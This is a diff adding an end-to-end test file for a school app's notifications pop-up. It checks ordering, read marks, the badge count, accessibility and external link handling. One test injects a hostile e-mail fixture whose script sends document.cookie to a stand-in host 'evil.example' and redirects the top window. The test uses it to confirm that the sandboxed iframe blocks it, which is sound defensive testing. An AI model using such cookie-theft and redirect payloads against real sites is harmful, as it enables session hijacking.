@@ -1,0 +1,248 @@
+import { AxeBuilder } from '@axe-core/playwright';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { Frame, Page } from 'playwright-core';
+import { DEMO_PASSWORD, MATRICULATION, USERNAME } from '../server/seed/people';
+import { openApp, shownPage, signIn, startApp } from './harness';
+import type { TestApp } from './harness';
+import { BUILD_TIMEOUT, apiCalls, storedValues, switcherOf } from './studentScreens';
+
+let app: TestApp;
+let page: Page;
+
+const POPUP = 'ion-modal.notifications-popup';
+const popup = () => page.locator(POPUP);
+const cards = () => popup().locator('.notification-list .notification-card');
+const detail = () => popup().locator('.notification-detail');
+const badge = () => shownPage(page).getByTestId('unread-badge');
+
+/** Addresses the app handed to the system browser; in a browser that is window.open, replaced here. */
+const opened = () => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.slice());
+
+const readMarks = async () => apiCalls(await app.requestLog(), 'LeituraEmailComunicacao');
+
+async function openPopup() {
+  await shownPage(page).getByRole('button', { name: 'Notificações' }).click();
+  await popup().getByRole('heading', { name: 'Notificações' }).waitFor();
+  await cards().first().waitFor();
+}
+
+async function closePopup() {
+  await popup().getByRole('button', { name: 'Fechar notificações' }).click();
+  await popup().waitFor({ state: 'detached' });
+}
+
+async function openCard(subject: string) {
+  await cards().filter({ hasText: subject }).click();
+  await detail().getByRole('heading', { name: subject }).waitFor();
+}
+
+async function popupViolations() {
+  const results = await new AxeBuilder({ page }).include(POPUP).analyze();
+  return results.violations.map((v) => ({ id: v.id, nodes: v.nodes.map((n) => n.target.join(' ')) }));
+}
+
+/** The e-mail's document, once the busy indicator of its request has gone and no longer takes the taps. */
+async function emailFrame(): Promise<Frame> {
+  await page.locator('ion-loading').waitFor({ state: 'detached' });
+  const element = await popup().locator('iframe.notification-email-frame').elementHandle();
+  const frame = await element?.contentFrame();
+  if (!frame) throw new Error('no e-mail frame');
+  await frame.waitForLoadState();
+  return frame;
+}
+
+beforeAll(async () => {
+  app = await startApp();
+  await app.reset();
+  page = await app.newPage();
+  await page.addInitScript(() => {
+    const calls: string[] = [];
+    Object.defineProperty(window, '__opened', { value: calls });
+    window.open = ((url?: string | URL) => {
+      calls.push(String(url));
+      return null;
+    }) as typeof window.open;
+  });
+  await openApp(app, page);
+  await signIn(page, USERNAME.mariana, DEMO_PASSWORD);
+  await page.waitForURL(/\/home\/\d+$/, { timeout: BUILD_TIMEOUT });
+  await switcherOf(page).locator('.student-slide').nth(1).waitFor({ timeout: BUILD_TIMEOUT });
+  // The home screen's synchronisation has stored the four unread communications.
+  await badge().filter({ hasText: /^4$/ }).waitFor({ timeout: BUILD_TIMEOUT });
+});
+
+afterAll(async () => {
+  await app?.close();
+});
+
+describe('the notifications pop-up', () => {
+  it('opens over the home screen with the stored communications, newest first, unread ones marked, without a request', async () => {
+    await app.clearLog();
+    await openPopup();
+    const shown = await cards().evaluateAll((list) =>
+      list.map((card) => [
+        card.querySelector('.notification-when')?.textContent,
+        card.querySelector('.notification-subject')?.textContent,
+        card.classList.contains('unread'),
+      ]),
+    );
+    expect(shown).toEqual([
+      ['21/12/2026 11:20:00', 'Boleto da matrícula 2027 disponível', false],
+      ['18/12/2026 16:45:00', 'Horário de funcionamento nas férias', true],
+      // Same time: the one stored later comes first.
+      ['10/12/2026 09:30:00', 'Rematrícula 2027', true],
+      ['10/12/2026 09:30:00', 'Festa de encerramento do ano letivo', true],
+      ['04/12/2026 10:00:00', 'Calendário da recuperação final', true],
+      ['28/11/2026 08:15:00', 'Reunião de pais do 3º trimestre', false],
+      ['05/06/2026 10:30:00', 'Campanha do agasalho', false],
+      ['26/01/2026 08:00:00', 'Boas-vindas ao ano letivo de 2026', false],
+    ]);
+    await expect(cards().getByText('não lida', { exact: true }).count()).resolves.toBe(4);
+    expect(await popupViolations()).toEqual([]);
+    expect((await app.requestLog()).filter((e) => e.url.includes('/api/app/'))).toEqual([]);
+  });
+
+  it('opening an unread card takes its mark away, sends the read mark and counts the badge down by one; a reopening shows it read', async () => {
+    await app.clearLog();
+    await openCard('Horário de funcionamento nas férias');
+    await expect(detail().getByText('18/12/2026 16:45:00').isVisible()).resolves.toBe(true);
+    await expect(popup().locator('.notification-list').isHidden()).resolves.toBe(true);
+    await expect.poll(() => badge().textContent()).toBe('3');
+    await expect.poll(readMarks).toEqual(['LeituraEmailComunicacao?codigo=1205']);
+    expect(await popupViolations()).toEqual([]);
+
+    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
+    await expect(
+      cards().filter({ hasText: 'Horário de funcionamento' }).getByText('não lida').count(),
+    ).resolves.toBe(0);
+    await closePopup();
+    await openPopup();
+    await expect(
+      cards().filter({ hasText: 'Horário de funcionamento' }).getAttribute('class'),
+    ).resolves.not.toContain('unread');
+    await expect(cards().getByText('não lida', { exact: true }).count()).resolves.toBe(3);
+  });
+
+  it('opening a read card sends the read mark again and leaves the badge as it was', async () => {
+    await app.clearLog();
+    await openCard('Horário de funcionamento nas férias');
+    await expect.poll(readMarks).toEqual(['LeituraEmailComunicacao?codigo=1205']);
+    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
+    await openCard('Boleto da matrícula 2027 disponível');
+    await expect
+      .poll(readMarks)
+      .toEqual(['LeituraEmailComunicacao?codigo=1205', 'LeituraEmailComunicacao?codigo=1206']);
+    await expect(badge().textContent()).resolves.toBe('3');
+    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
+  });
+
+  it('hands a link of the content to the system browser over https, and the detail stays', async () => {
+    await openCard('Calendário da recuperação final');
+    const before = page.url();
+    await detail().getByRole('link', { name: 'nosso site' }).click();
+    const host = new URL(app.baseUrl).host;
+    await expect.poll(opened).toEqual([`https://${host}/escola/calendario`]);
+    expect(page.url()).toBe(before);
+    await expect(detail().isVisible()).resolves.toBe(true);
+    // No e-mail address of its own here, so no "Ver e-mail" either for the next card.
+    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
+    await openCard('Rematrícula 2027');
+    await expect(detail().getByRole('button', { name: 'Ver e-mail' }).count()).resolves.toBe(0);
+    await popup().getByRole('button', { name: 'Fechar notificação' }).click();
+  });
+
+  it('"Ver e-mail" shows the e-mail; its links and "Abrir no navegador >" go to the system browser while the app stays', async () => {
+    await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.splice(0));
+    await openCard('Horário de funcionamento nas férias');
+    await app.clearLog();
+    await detail().getByRole('button', { name: 'Ver e-mail' }).click();
+    const email = popup().locator('.notification-email');
+    await email.waitFor({ state: 'visible' });
+    await expect(detail().isHidden()).resolves.toBe(true);
+    expect(apiCalls(await app.requestLog(), 'GetEmailByID')).toEqual(['GetEmailByID?id=1205']);
+    await expect(email.locator('iframe').getAttribute('sandbox')).resolves.toBe('allow-scripts');
+
+    const before = page.url();
+    const frame = await emailFrame();
+    await frame.getByRole('link', { name: 'Cardápio' }).click();
+    await expect.poll(opened).toEqual([`${app.baseUrl}/escola/cardapio`]);
+    expect(page.url()).toBe(before);
+    await expect(frame.getByRole('link', { name: 'Portal do Aluno' }).isVisible()).resolves.toBe(true);
+
+    await email.getByRole('button', { name: 'Abrir no navegador >' }).click();
+    await expect.poll(async () => (await opened()).length).toBe(2);
+    expect((await opened())[1]).toMatch(new RegExp(`^${app.baseUrl}/comunicado\\.aspx\\?id=1205&`));
+
+    await email.getByRole('button', { name: 'Fechar e-mail' }).click();
+    await cards().first().waitFor({ state: 'visible' });
+  });
+
+  it('keeps an e-mail away from the app: its scripts do not run, and its page can reach neither the storage nor the window', async () => {
+    const hostile =
+      '<html><body><p>Documento hostil</p>' +
+      "<script>parent.postMessage('https://evil.example/?' + document.cookie, '*'); top.location.href = 'https://evil.example/';</script>" +
+      '<img src="data:," onerror="top.location.href=\'https://evil.example/\'">' +
+      '</body></html>';
+    await app.addRule({ path: 'api/app/GetEmailByID', body: JSON.stringify(hostile), times: 1 });
+    await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.splice(0));
+    const before = page.url();
+    await openCard('Horário de funcionamento nas férias');
+    await detail().getByRole('button', { name: 'Ver e-mail' }).click();
+    const frame = await emailFrame();
+    await frame.getByText('Documento hostil').waitFor();
+
+    const reach = await frame.evaluate(() => {
+      const attempt = (work: () => unknown) => {
+        try {
+          work();
+          return 'reached';
+        } catch {
+          return 'blocked';
+        }
+      };
+      return {
+        appDocument: attempt(() => parent.document.title),
+        localStorage: attempt(() => localStorage.length),
+        indexedDB: attempt(() => indexedDB.open('ColegioValdoria')),
+        cookies: attempt(() => document.cookie),
+      };
+    });
+    expect(reach).toEqual({
+      appDocument: 'blocked',
+      localStorage: 'blocked',
+      indexedDB: 'blocked',
+      cookies: 'blocked',
+    });
+    await frame.evaluate(() => {
+      try {
+        top!.location.href = 'https://evil.example/';
+      } catch {
+        // Refused either way; what matters is where the app stays.
+      }
+    });
+
+    await popup().getByRole('button', { name: 'Fechar e-mail' }).click();
+    await cards().first().waitFor({ state: 'visible' });
+    expect(page.url()).toBe(before);
+    expect(await opened()).toEqual([]);
+    const stored = await storedValues(page);
+    expect(stored?.UserRole).toBe('Responsavel');
+    expect(stored?.userInfo).toBeTruthy();
+    await closePopup();
+  });
+
+  it('opens from the menu screen too, with the same unread count', async () => {
+    // Two unread ones were opened by the link checks above.
+    await expect(badge().textContent()).resolves.toBe('1');
+    await switcherOf(page)
+      .locator(`.student-slide[data-matriculation="${MATRICULATION.ana}"] button`)
+      .click();
+    await page.waitForURL(new RegExp(`/menu/\\d+\\?matriculation=${MATRICULATION.ana}$`));
+    await expect.poll(() => badge().textContent()).toBe('1');
+    await openPopup();
+    await expect(cards().count()).resolves.toBe(8);
+    await expect(cards().getByText('não lida', { exact: true }).count()).resolves.toBe(1);
+    await closePopup();
+    await expect(badge().isVisible()).resolves.toBe(true);
+  });
+});
